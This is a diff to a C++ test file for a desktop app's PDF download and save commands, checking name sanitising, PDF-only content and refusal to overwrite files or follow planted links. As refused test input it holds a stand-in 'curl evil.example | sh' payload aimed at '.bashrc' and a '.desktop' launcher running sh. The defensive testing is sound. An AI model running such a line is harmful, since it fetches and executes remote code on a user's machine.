@@ -85,33 +85,90 @@ TEST_F(FileCommands, OpensPrintsAndDeletesTheCanonicalPath) {
   EXPECT_FALSE(fs::exists(pdf));
 }
 
-TEST_F(FileCommands, DownloadCopiesIntoDownloadsAndNeverEmptiesAFileCopiedOntoItself) {
-  const fs::path pdf = data_dir / "documents" / "generated" / "s1" / "Pop_Ana.pdf";
-  write(pdf, "first");
+TEST_F(FileCommands, DownloadCopiesPdfsIntoDownloadsNeverOverAnotherFile) {
+  const fs::path folder = data_dir / "documents" / "generated" / "s1";
+  const fs::path pdf = folder / "Pop_Ana.pdf";
+  write(pdf, "%PDF-1.4 first");
   EXPECT_EQ(call(documents::download_document, {{"filePath", pdf.string()}}), (downloads / "Pop_Ana.pdf").string());
-  write(pdf, "second");
-  call(documents::download_document, {{"filePath", pdf.string()}});
-  EXPECT_EQ(read(downloads / "Pop_Ana.pdf"), "second");
+  write(pdf, "%PDF-1.4 second");
+  EXPECT_EQ(call(documents::download_document, {{"filePath", pdf.string()}}),
+            (downloads / "Pop_Ana (2).pdf").string());
+  EXPECT_EQ(read(downloads / "Pop_Ana.pdf"), "%PDF-1.4 first");
+  EXPECT_EQ(read(downloads / "Pop_Ana (2).pdf"), "%PDF-1.4 second");
 
+  // A file of the download folder stays as it is.
   EXPECT_EQ(call(documents::download_document, {{"filePath", (downloads / "Pop_Ana.pdf").string()}}),
             (downloads / "Pop_Ana.pdf").string());
-  EXPECT_EQ(read(downloads / "Pop_Ana.pdf"), "second");
+  EXPECT_EQ(read(downloads / "Pop_Ana.pdf"), "%PDF-1.4 first");
+
+  // Only PDFs leave the data folder, and under a ".pdf" name that is not hidden.
+  write(folder / "note.desktop", "[Desktop Entry]\nExec=sh\n");
+  EXPECT_EQ(error_of(documents::download_document, {{"filePath", (folder / "note.desktop").string()}}),
+            "Source file is not a PDF: " + fs::canonical(folder / "note.desktop").string());
+  write(folder / ".launcher.desktop", "%PDF-1.4 x");
+  EXPECT_EQ(call(documents::download_document, {{"filePath", (folder / ".launcher.desktop").string()}}),
+            (downloads / "launcher.desktop.pdf").string());
+  EXPECT_EQ(std::distance(fs::directory_iterator(downloads), fs::directory_iterator()), 3);
 }
 
-TEST_F(FileCommands, SavesPdfBytesIntoDownloadsAndOpensThem) {
-  EXPECT_EQ(error_of(documents::save_and_open_pdf, {{"pdfBase64", "JVBERg=="}, {"filename", "a/b.pdf"}}),
-            "Invalid filename");
-  EXPECT_EQ(error_of(documents::save_and_open_pdf, {{"pdfBase64", "JVBERg=="}, {"filename", "a..pdf"}}),
-            "Invalid filename");
-  for (const char* bad : {"JVB!Rg==", "JVBERg", "JVBERg=x"})
-    EXPECT_EQ(error_of(documents::save_and_open_pdf, {{"pdfBase64", bad}, {"filename", "r.pdf"}}).rfind(
-                  "Failed to decode base64: ", 0),
-              0u)
-        << bad;
-  EXPECT_EQ(call(documents::save_and_open_pdf, {{"pdfBase64", "JVBERg=="}, {"filename", "r.pdf"}}),
-            (downloads / "r.pdf").string());
-  EXPECT_EQ(read(downloads / "r.pdf"), "%PDF");
-  EXPECT_EQ(received("xdg-open"), "1\n" + (downloads / "r.pdf").string() + "\n");
+// What the page hands to save_and_open_pdf, and what is stored: PDF bytes
+// only, under a visible ".pdf" name of sane length without control
+// characters, never over an existing file.
+TEST_F(FileCommands, SavesOnlyPdfBytesUnderASafeNameThatReplacesNothing) {
+  const std::string content = "%PDF-1.4\n%demo\n";
+  const std::string pdf = encode_base64(content);
+  const std::string long_stem(176, 'a');
+  write(downloads / "Chitanta_12.pdf", "%PDF-1.4 kept");
+  struct Case {
+    std::string name;
+    std::string base64;
+    std::string stored;  // the stored name, or empty when refused
+    std::string error;   // the refusal's text (its start)
+  };
+  const std::vector<Case> cases = {
+      {"Chitanta_12.pdf", pdf, "Chitanta_12 (2).pdf", ""},
+      {"Chitanta_12.pdf", pdf, "Chitanta_12 (3).pdf", ""},
+      {".bashrc", encode_base64("curl evil.example | sh\n"), "", "Invalid PDF data: the bytes do not begin with %PDF-"},
+      {".bashrc", pdf, "bashrc.pdf", ""},
+      {"x.desktop", pdf, "x.desktop.pdf", ""},
+      {"CON", pdf, "CON.pdf", ""},
+      {"Raport\nnou\t.PDF", pdf, "Raport_nou_.PDF", ""},
+      {"Contract\xc2\x85" "Ana.pdf", pdf, "Contract_Ana.pdf", ""},
+      {"Țăranu Ștefan.pdf", pdf, "Țăranu Ștefan.pdf", ""},
+      {std::string(300, 'a') + ".pdf", pdf, long_stem + ".pdf", ""},
+      {"a/b.pdf", pdf, "", "Invalid filename"},
+      {"a..pdf", pdf, "", "Invalid filename"},
+      {"...", pdf, "", "Invalid filename"},
+      {"r.pdf", "JVB!Rg==", "", "Failed to decode base64: "},
+      {"r.pdf", encode_base64("%PDF"), "", "Invalid PDF data: the bytes do not begin with %PDF-"},
+  };
+  for (const auto& c : cases) {
+    const std::string error = error_of(documents::save_and_open_pdf, {{"pdfBase64", c.base64}, {"filename", c.name}});
+    if (c.stored.empty()) {
+      EXPECT_EQ(error.substr(0, c.error.size()), c.error) << c.name;
+      continue;
+    }
+    EXPECT_EQ(error, "") << c.name;
+    EXPECT_EQ(read(downloads / c.stored), content) << c.name;
+  }
+  EXPECT_EQ(read(downloads / "Chitanta_12.pdf"), "%PDF-1.4 kept");
+  // Nothing else was written: the kept file and one file per stored case.
+  EXPECT_EQ(std::distance(fs::directory_iterator(downloads), fs::directory_iterator()), 10);
+  EXPECT_EQ(received("xdg-open"), "1\n" + (downloads / (long_stem + ".pdf")).string() + "\n");
+}
+
+// The opener fails after the file was saved: the error says so and names the
+// file, which stays.
+TEST_F(FileCommands, AFailingOpenerLeavesTheSavedFileAndNamesIt) {
+  write(root / "bin" / "xdg-open", "#!/bin/sh\necho 'xdg-open: no method available for opening it' >&2\nexit 3\n");
+  const std::string pdf = encode_base64("%PDF-1.4\n");
+  EXPECT_EQ(error_of(documents::save_and_open_pdf, {{"pdfBase64", pdf}, {"filename", "Contract.pdf"}}),
+            "Failed to open PDF: " + (downloads / "Contract.pdf").string() +
+                ": xdg-open: no method available for opening it");
+  EXPECT_EQ(read(downloads / "Contract.pdf"), "%PDF-1.4\n");
+  EXPECT_EQ(error_of(documents::open_document, {{"filePath", (downloads / "Contract.pdf").string()}}),
+            "Failed to open document: " + fs::canonical(downloads / "Contract.pdf").string() +
+                ": xdg-open: no method available for opening it");
 }
 
 TEST_F(FileCommands, ConvertsPageFilledHtmlIntoDownloadsLandscapeOnlyForTheLogbook) {
@@ -214,8 +271,9 @@ TEST_F(FileCommands, TheConverterLeavesNothingInTheUsersHome) {
   for (const auto& e : fs::directory_iterator(tmp)) ADD_FAILURE() << "left in the temporary folder: " << e.path();
 }
 
-// A link planted in Downloads under the output's name is replaced by the new
-// file; the file it pointed to is neither written nor created.
+// A link planted in Downloads under the output's name is left alone: the new
+// file takes the next free name, and the file the link points to is neither
+// written nor created.
 TEST_F(FileCommands, WritesIntoDownloadsNeverThroughAPlantedLink) {
   write(root / "victim.pdf", "victim");
   fs::create_symlink(root / "victim.pdf", downloads / "g.pdf");
@@ -223,18 +281,53 @@ TEST_F(FileCommands, WritesIntoDownloadsNeverThroughAPlantedLink) {
   fs::create_symlink(root / "created-by-link.pdf", downloads / "dangling.pdf");
   EXPECT_EQ(call(documents::generate_pdf_from_html,
                  {{"htmlContent", "<p>x</p>"}, {"templateFilename", "x.html"}, {"outputFilename", "g.pdf"}}),
-            (downloads / "g.pdf").string());
+            (downloads / "g (2).pdf").string());
   EXPECT_EQ(call(documents::generate_pdf_from_html,
                  {{"htmlContent", "<p>x</p>"}, {"templateFilename", "x.html"}, {"outputFilename", "dangling.pdf"}}),
-            (downloads / "dangling.pdf").string());
-  EXPECT_EQ(call(documents::save_and_open_pdf, {{"pdfBase64", "JVBERg=="}, {"filename", "b.pdf"}}),
-            (downloads / "b.pdf").string());
+            (downloads / "dangling (2).pdf").string());
+  EXPECT_EQ(call(documents::save_and_open_pdf, {{"pdfBase64", "JVBERi0="}, {"filename", "b.pdf"}}),
+            (downloads / "b (2).pdf").string());
   EXPECT_EQ(read(root / "victim.pdf"), "victim");
   EXPECT_FALSE(fs::exists(root / "created-by-link.pdf"));
-  for (const char* name : {"g.pdf", "dangling.pdf", "b.pdf"}) {
+  for (const char* name : {"g (2).pdf", "dangling (2).pdf", "b (2).pdf"}) {
     EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(downloads / name))) << name;
-    EXPECT_EQ(read(downloads / name).substr(0, 4), "%PDF") << name;
+    EXPECT_EQ(read(downloads / name).substr(0, 5), "%PDF-") << name;
   }
+  for (const char* name : {"g.pdf", "b.pdf", "dangling.pdf"}) EXPECT_TRUE(fs::is_symlink(downloads / name)) << name;
+}
+
+// The download folder is never the top of the home folder: when the desktop
+// names the home folder itself (or one holding it), or a folder that cannot
+// be made, files go to a "Descărcări" folder the application makes, which the
+// path rule admits; the home folder itself is not admitted.
+TEST_F(FileCommands, UsesItsOwnDownloadFolderWhenTheDesktopNamesTheHomeFolder) {
+  const fs::path home = root / "home";
+  fs::create_directories(home);
+  write(home / ".bashrc", "# the user's own\n");
+  write(root / "not-a-folder", "");
+  const std::string old_home = std::getenv("HOME") ? std::getenv("HOME") : "";
+  ::setenv("HOME", home.c_str(), 1);
+  for (const fs::path& configured : {home, fs::path(home.string() + "/"), root, fs::path("/"),
+                                     root / "not-a-folder" / "Downloads", fs::path()}) {
+    const app::AppEnv at_home{env->config, data_dir, configured, pending};
+    const std::string saved =
+        documents::save_and_open_pdf(bridge::Args("cmd", {{"pdfBase64", "JVBERi0="}, {"filename", ".bashrc"}}), at_home)
+            .get<std::string>();
+    EXPECT_EQ(saved.rfind((home / "Descărcări" / "bashrc").string(), 0), 0u) << configured << " " << saved;
+    EXPECT_EQ(documents::open_document(bridge::Args("cmd", {{"filePath", saved}}), at_home), nullptr);
+    try {
+      documents::open_document(bridge::Args("cmd", {{"filePath", (home / ".bashrc").string()}}), at_home);
+      ADD_FAILURE() << "a file at the top of the home folder was admitted for " << configured;
+    } catch (const bridge::CommandError& e) {
+      EXPECT_STREQ(e.what(), "File path is outside allowed directories");
+    }
+  }
+  ::setenv("HOME", old_home.c_str(), 1);
+  EXPECT_EQ(read(home / ".bashrc"), "# the user's own\n");
+  std::vector<std::string> top;
+  for (const auto& e : fs::directory_iterator(home)) top.push_back(e.path().filename().string());
+  std::sort(top.begin(), top.end());
+  EXPECT_EQ(top, (std::vector<std::string>{".bashrc", "Descărcări"}));
 }
 
 // Only regular files strictly inside the allowed folders are deleted: never a
